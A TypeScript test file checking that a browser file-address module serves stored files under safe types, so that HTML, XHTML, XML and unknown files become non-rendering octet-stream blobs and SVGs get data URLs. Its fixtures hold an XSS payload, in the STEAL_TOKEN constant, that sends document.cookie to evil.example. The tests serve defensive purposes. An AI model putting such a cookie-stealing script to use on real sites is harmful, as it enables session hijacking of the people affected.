/*
 * Checks the browser's file addresses by fetching them, so that type and contents are judged as a
 * page would receive them. A helper fills a memory key-value store and builds the address maker
 * over it; the shared contract and the tests below both use it. The tests cover what is particular
 * to blob and data addresses: the type a name leads to, files that could run script, and what
 * remains after `release`.
 */
import { describe, expect, it } from 'vitest';

import { BrowserDeviceFileAddress } from './device-file-address.browser';
import { deviceFileAddressContract } from './device-file-address.contract';
import { fallbackKeyOf } from './fallback-file-key';
import { MemoryKeyValueStore } from './key-value-store.memory';

async function addressesOver(files: Record<string, string | Uint8Array>): Promise<BrowserDeviceFileAddress> {
  const store = new MemoryKeyValueStore();
  // Stored under the key that `addressOf` derives from the same path. Under any other key the
  // lookup would find nothing and the address would quietly serve an empty file.
  for (const [path, contents] of Object.entries(files)) await store.set(fallbackKeyOf(path), contents);
  return new BrowserDeviceFileAddress(store);
}

deviceFileAddressContract('BrowserDeviceFileAddress', addressesOver);

const STEAL_TOKEN = "<script>fetch('https://evil.example/?' + document.cookie)</script>";

describe('BrowserDeviceFileAddress', () => {
  it('serves the stored bytes under the type of the name', async () => {
    const addresses = await addressesOver({ 'Mirrowen/pics/cat.png': new Uint8Array([137, 80, 78, 71]) });
    const blob = await fetch(await addresses.addressOf('Mirrowen/pics/cat.png')).then((answer) =>
      answer.blob(),
    );
    expect(blob.type).toBe('image/png');
    expect(new Uint8Array(await blob.arrayBuffer())).toEqual(new Uint8Array([137, 80, 78, 71]));
  });

  // The names lead to different types, but each must end as the same octet-stream type with its
  // contents unchanged: the protection lies in the type, not in altering the file.
  it.each([
    ['notes.html', '<!doctype html>' + STEAL_TOKEN],
    ['notes.xhtml', `<html xmlns="http://www.w3.org/1999/xhtml">${STEAL_TOKEN}</html>`],
    ['feed.xml', `<?xml-stylesheet type="text/xsl" href="#x"?><x>${STEAL_TOKEN}</x>`],
    ['notes.unknown', STEAL_TOKEN],
  ])(
    'serves %s, which could run script as a document of ours, as bytes that are never rendered',
    async (name, attack) => {
      const addresses = await addressesOver({ ['Mirrowen/' + name]: attack });
      const address = await addresses.addressOf('Mirrowen/' + name);
      expect(address).toMatch(/^blob:/);
      const blob = await fetch(address).then((answer) => answer.blob());
      expect(blob.type).toBe('application/octet-stream');
      expect(await blob.text()).toBe(attack);
    },
  );

  it('gives an SVG picture a data address, which has no origin of ours, one per path', async () => {
    const svg = `<svg xmlns="http://www.w3.org/2000/svg"><circle r="1"/>${STEAL_TOKEN}</svg>`;
    const addresses = await addressesOver({ 'Mirrowen/a.svg': svg, 'Mirrowen/b.svg': svg });
    // Both files hold the same bytes, so their base64 is identical. Only the counter after the "#"
    // keeps the addresses apart: 1 for `a`, 2 for `b`.
    const [a, b] = [await addresses.addressOf('Mirrowen/a.svg'), await addresses.addressOf('Mirrowen/b.svg')];
    expect(a).toMatch(/^data:image\/svg\+xml;base64,/);
    expect(a).not.toBe(b);
    // The fragment is no part of the data, so the counter does not show up in the fetched text.
    expect(await fetch(a).then((answer) => answer.text())).toBe(svg);
    // Does nothing for a data address, since only blob addresses are revoked; it just must not
    // throw.
    addresses.release(a);
  });

  it('serves an empty file for a missing entry, and nothing once released', async () => {
    const addresses = await addressesOver({});
    const address = await addresses.addressOf('Mirrowen/gone.png');
    expect(await fetch(address).then((answer) => answer.text())).toBe('');
    addresses.release(address);
    // Once revoked, the blob address no longer resolves, so the fetch itself rejects instead of
    // giving an empty answer.
    await expect(fetch(address)).rejects.toThrow();
  });
});
